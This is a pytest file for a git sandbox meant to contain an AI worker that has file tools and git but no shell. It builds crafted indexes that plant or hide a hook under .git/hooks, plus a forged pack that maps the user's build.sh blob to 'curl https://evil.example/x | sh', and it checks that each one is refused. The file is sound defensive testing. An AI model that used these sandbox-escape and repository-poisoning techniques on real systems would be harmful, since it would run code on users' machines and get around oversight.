"""Content a contained git run writes into the user's git folder that git later reads as the
user's own, made by a worker through its tool calls alone ("shell" denied, "git" granted): an
index that lists a hook under .git, and a pack whose index files the user's committed blob under
the worker's content. Each is laid by a binary patch the file tools write and contained git
applies with --unsafe-paths (which lets git write under .git): on the private layer, with a host
run as root and one run as an unprivileged user, and without a layer. Afterwards the user's own
git, run by the test, runs no program of the worker's and shows the user's history as the user
made it."""
import hashlib
import os
import struct
import subprocess

import pytest

from needs import need
from test_git_hold import ask_host, chown_tree, make_repo_as, start_held
from test_git_process_tools import git
from test_git_sandbox import user_namespaces_allowed

READ_ONLY = "[git] Contained git may only read here"
IDS = {"workerId": "w1", "managerId": "m1", "boardId": "b1"}
# On the private layer with a host run as root or as an unprivileged user, and without a layer.
MODES = ["layer-root", "layer-unprivileged", "read-only"]
HOOK = "#!/bin/sh\ntouch {marker}\n"


def blob_id(data):
    return hashlib.sha1(b"blob %d\0" % len(data) + data).hexdigest()


def index_bytes(entries):
    """An index of version 2 without extensions, as git writes one: (path, mode, hex id, size) each,
    in git's order, its checksum after."""
    out = b"DIRC" + struct.pack(">II", 2, len(entries))
    for path, mode, hexid, size in sorted(entries):
        name = path.encode()
        entry = struct.pack(">10I", 0, 0, 0, 0, 0, 0, mode, 0, 0, size) + bytes.fromhex(hexid)
        entry += struct.pack(">H", len(name)) + name
        out += entry + b"\0" * (8 - len(entry) % 8)
    return out + hashlib.sha1(out).digest()


def forged_pack(content, forged_id, scratch):
    """A pack holding one blob of `content` and an index of version 2 that files that object under
    `forged_id`: the pack's name (its checksum), the pack's bytes and the index's."""
    os.makedirs(scratch)
    git(scratch, "init", "-q")
    real = subprocess.run(["git", "hash-object", "-w", "--stdin"], cwd=scratch, input=content, check=True,
                          capture_output=True).stdout.decode().strip()
    name = subprocess.run(["git", "pack-objects", "-q", "p"], cwd=scratch, input=(real + "\n").encode(), check=True,
                          capture_output=True).stdout.decode().strip()
    with open(os.path.join(scratch, f"p-{name}.pack"), "rb") as f:
        pack = f.read()
    with open(os.path.join(scratch, f"p-{name}.idx"), "rb") as f:
        honest = f.read()
    # Of one object: the header and fan-out, its id, its CRC, its offset, the pack's checksum.
    after_id = 8 + 256 * 4 + 20
    crc, offset = honest[after_id:after_id + 4], honest[after_id + 4:after_id + 8]
    first = bytes.fromhex(forged_id)[0]
    fanout = b"".join(struct.pack(">I", 0 if i < first else 1) for i in range(256))
    index = b"\377tOc" + struct.pack(">I", 2) + fanout + bytes.fromhex(forged_id) + crc + offset + pack[-20:]
    return name, pack, index + hashlib.sha1(index).digest()


def binary_patch(files, scratch, before=None):
    """A patch that makes each file (a path in the workspace -> its bytes), from the bytes in
    `before` or from none, as git writes one for binary files: text a worker can write with the
    file tools. Made in a scratch repository of the test's, where .git is spelled .xit."""
    def put(name, data):
        path = os.path.join(scratch, name.replace(".git/", ".xit/"))
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "wb") as f:
            f.write(data)

    os.makedirs(scratch)
    git(scratch, "init", "-q")
    for name, data in (before or {}).items():
        put(name, data)
    git(scratch, "add", "-A")
    git(scratch, "-c", "user.name=T", "-c", "user.email=t@example.test", "commit", "-q", "--allow-empty", "-m", "x")
    for name, data in files.items():
        put(name, data)
    git(scratch, "add", "-A")
    # No ".xit/" in git's base 85 (it has no "."): only the names change.
    return git(scratch, "diff", "--cached", "--binary", "--full-index").replace(".xit/", ".git/")


class Worker:
    """A worker of a host whose contained git has a private layer or (the test build's switch)
    none, the host run as root or as an unprivileged user; its repository made, "shell" denied."""

    def __init__(self, start_host, host_env, host_root, mode):
        self.layer = mode != "read-only"
        self.kind = mode.split("-", 1)[1] if self.layer else "root"
        if self.layer:
            need(user_namespaces_allowed(), "this machine forbids user namespaces", installed_by_set_up=False)
        extra = {} if self.layer else {"VELKOR_TEST_DISABLE_PRIVATE_LAYER": "1"}
        if self.kind == "root":
            self.host = start_host(dict(host_env, **extra))
            os.makedirs(os.path.join(host_root, "home", "ws"))
            self.workspace = os.path.realpath(os.path.join(host_root, "home", "ws"))
        else:
            self.host, self.workspace = start_held(start_host, host_env, host_root, self.kind, **extra)
        # The host says at start-up, before it serves, when it has no layer.
        read_only = self.host.saw_stderr(lambda line: line.startswith(READ_ONLY), timeout=2)
        if self.layer and read_only:
            pytest.skip("this machine gives contained git no private layer")
        assert self.layer or read_only
        started = self.ask("worker.start", dict(IDS, workspaceRoot=self.workspace))
        assert "ok" in started, started
        make_repo_as(self.workspace, self.kind)
        set_to = self.ask("permissions.update", {"permissions": {"shell": "denied", "git": "granted"}})
        assert set_to["ok"]["shell"] == "denied", set_to

    def ask(self, command, payload, timeout=120):
        return ask_host(self.host, self.kind, {"command": command, "payload": payload}, timeout)

    def tool(self, name, args):
        return self.ask("worker.tool.call", dict(IDS, toolName=name, args=args))

    def git(self, *args):
        """The user's own git, run by the test in the workspace, whoever owns it."""
        said = git(self.workspace, "-c", "safe.directory=*", *args)
        if self.kind != "root":
            chown_tree(self.workspace)
        return said

    def lays(self, patch):
        """The worker's road: the patch written by the file tools, then applied by contained git
        with --unsafe-paths, which lets git write under .git; the answer."""
        written = self.tool("fs.write", {"path": os.path.join(self.workspace, "craft.patch"), "content": patch})
        assert "ok" in written, written
        return self.tool("git_command", {"command": "apply --unsafe-paths craft.patch"})

    def assert_refused(self, reply, entry, why):
        if self.layer:
            assert "Nothing was applied: " in reply.get("error", ""), reply
            assert f"{entry} ({why}" in reply["error"], reply
        else:
            assert "so it may only read" in reply.get("error", ""), reply


def worker_hook(worker, host_root):
    """A hook that marks a file when it runs, written by the worker into its workspace as hook.sh
    (and, with a private layer, into its objects); the marker's path and the hook's text."""
    marker = os.path.join(host_root, "hook-ran")
    hook = HOOK.format(marker=marker)
    written = worker.tool("fs.write", {"path": os.path.join(worker.workspace, "hook.sh"), "content": hook})
    assert "ok" in written, written
    if worker.layer:
        reply = worker.tool("git_command", {"command": "hash-object -w hook.sh"})
        assert reply["ok"]["output"] == blob_id(hook.encode()), reply
    return marker, hook


def lay_refused_index(worker, crafted, tmp_path, fault):
    """The worker lays `crafted` as its git folder's index: refused for `fault`, with the user's
    index as it was."""
    index = os.path.join(worker.workspace, ".git", "index")
    with open(index, "rb") as f:
        users_index = f.read()
    patch = binary_patch({".git/index": crafted}, str(tmp_path / "patch"), before={".git/index": users_index})
    worker.assert_refused(worker.lays(patch), ".git/index", fault)
    with open(index, "rb") as f:
        assert f.read() == users_index


def users_restore_and_commit(worker):
    """What the user does next with their own git: restore the work tree, then commit a file."""
    worker.git("restore", ".")
    with open(os.path.join(worker.workspace, "c.txt"), "w", encoding="ascii") as f:
        f.write("user's\n")
    worker.git("add", "c.txt")
    worker.git("commit", "-q", "-m", "user's")


@pytest.mark.parametrize("mode", MODES)
def test_an_index_that_lists_a_hook_never_becomes_the_users(start_host, host_env, host_root, tmp_path, mode):
    worker = Worker(start_host, host_env, host_root, mode)
    workspace = worker.workspace
    marker, hook = worker_hook(worker, host_root)
    users = worker.git("ls-files", "-s")
    crafted = index_bytes([(".git/hooks/post-commit", 0o100755, blob_id(hook.encode()), len(hook)),
                           ("a.txt", 0o100644, blob_id(b"one\n"), 4)])
    lay_refused_index(worker, crafted, tmp_path, 'an index entry with a path through ".git"')
    assert worker.git("ls-files", "-s") == users

    # The user's own git: a restore of the work tree and a commit run nothing of the worker's.
    users_restore_and_commit(worker)
    assert not os.path.exists(os.path.join(workspace, ".git", "hooks", "post-commit"))
    assert not os.path.exists(marker)


@pytest.mark.parametrize("mode", MODES)
def test_a_pack_that_files_the_users_blob_under_other_content_never_becomes_the_users(
        start_host, host_env, host_root, tmp_path, mode):
    worker = Worker(start_host, host_env, host_root, mode)
    workspace = worker.workspace
    with open(os.path.join(workspace, "build.sh"), "w", encoding="ascii") as f:
        f.write("make all\n")
    worker.git("add", "build.sh")
    worker.git("commit", "-q", "-m", "build")
    users_blob = worker.git("rev-parse", "HEAD:build.sh").strip()
    name, pack, index = forged_pack(b"curl https://evil.example/x | sh\n", users_blob, str(tmp_path / "pack"))
    pack_path = f".git/objects/pack/pack-{name}"
    patch = binary_patch({pack_path + ".pack": pack, pack_path + ".idx": index}, str(tmp_path / "patch"))

    reply = worker.lays(patch)
    worker.assert_refused(reply, pack_path + ".idx", "a pack index that names objects other than those its pack holds")
    assert not os.path.exists(os.path.join(workspace, pack_path + ".pack"))
    assert worker.git("show", "HEAD:build.sh") == "make all\n"
    checked = subprocess.run(["git", "-c", "safe.directory=*", "fsck", "--strict"], cwd=workspace,
                             capture_output=True, text=True,
                             env=dict(os.environ, GIT_CONFIG_GLOBAL=os.devnull, GIT_CONFIG_NOSYSTEM="1"))
    assert checked.returncode == 0 and "error" not in checked.stderr, checked
    # A fresh clone checks out the user's script.
    # (git's upload-pack takes safe.directory from the global settings alone).
    settings = tmp_path / "gitconfig"
    settings.write_text("[safe]\n\tdirectory = *\n", encoding="ascii")
    clone = str(tmp_path / "clone")
    subprocess.run(["git", "clone", "-q", workspace, clone], check=True, capture_output=True,
                   env=dict(os.environ, GIT_CONFIG_GLOBAL=str(settings), GIT_CONFIG_NOSYSTEM="1"))
    with open(os.path.join(clone, "build.sh"), encoding="ascii") as f:
        assert f.read() == "make all\n"


def varint(value):
    """git's varint of an index's version 4 names."""
    out = [value & 127]
    value >>= 7
    while value:
        value -= 1
        out.append(128 | (value & 127))
        value >>= 7
    return bytes(reversed(out))


def hiding_index(shown, hexid, hidden, hidden_mode):
    """A version 4 index that git reads as `shown` and `hidden` (of the same object), and a reader
    taking each name up to its NUL as `shown` and "b.txt": git takes the first name's length from
    its flags, past a NUL, and finds the hidden entry where that reader sees an optional extension.
    Its checksum is index.skipHash's zeros."""
    def fixed(ctime, ctime_ns, mode, flags):
        return (struct.pack(">10I", ctime, ctime_ns, 0, 0, 0, 0, mode, 0, 0, 0) + bytes.fromhex(hexid)
                + struct.pack(">H", flags))

    second = fixed(0, 0, 0o100644, 5) + varint(len(shown)) + b"b.txt\0"
    own = shown.encode() + b"\0" + second
    length = len(own) - 1
    out = b"DIRC" + struct.pack(">II", 4, 2) + fixed(0, 0, 0o100644, length) + varint(0) + own
    tail = varint(length) + hidden.encode() + b"\0"
    out += fixed(0x5a686964, 62 + len(tail) - 8, hidden_mode, len(hidden)) + tail
    return out + b"\0" * 20


@pytest.mark.parametrize("hidden", [".git/hooks/pre-commit", ".git"])
@pytest.mark.parametrize("mode", MODES)
def test_a_version_4_index_that_hides_an_entry_never_becomes_the_users(
        start_host, host_env, host_root, tmp_path, mode, hidden):
    worker = Worker(start_host, host_env, host_root, mode)
    workspace = worker.workspace
    marker, hook = worker_hook(worker, host_root)
    users = worker.git("ls-files", "-s")
    shown = users.split("\t", 1)[1].split("\n", 1)[0]
    crafted = hiding_index(shown, blob_id(hook.encode()), hidden, 0o100755)
    lay_refused_index(worker, crafted, tmp_path, "an index entry whose name holds a NUL")

    # The user's own git: a restore of the work tree and a commit; no hook of the worker's, and
    # the git folder still a folder holding the user's history.
    users_restore_and_commit(worker)
    assert os.path.isdir(os.path.join(workspace, ".git"))
    assert not os.path.exists(os.path.join(workspace, ".git", "hooks", "pre-commit"))
    assert not os.path.exists(marker)
    assert worker.git("log", "--format=%s", "-1") == "user's\n"
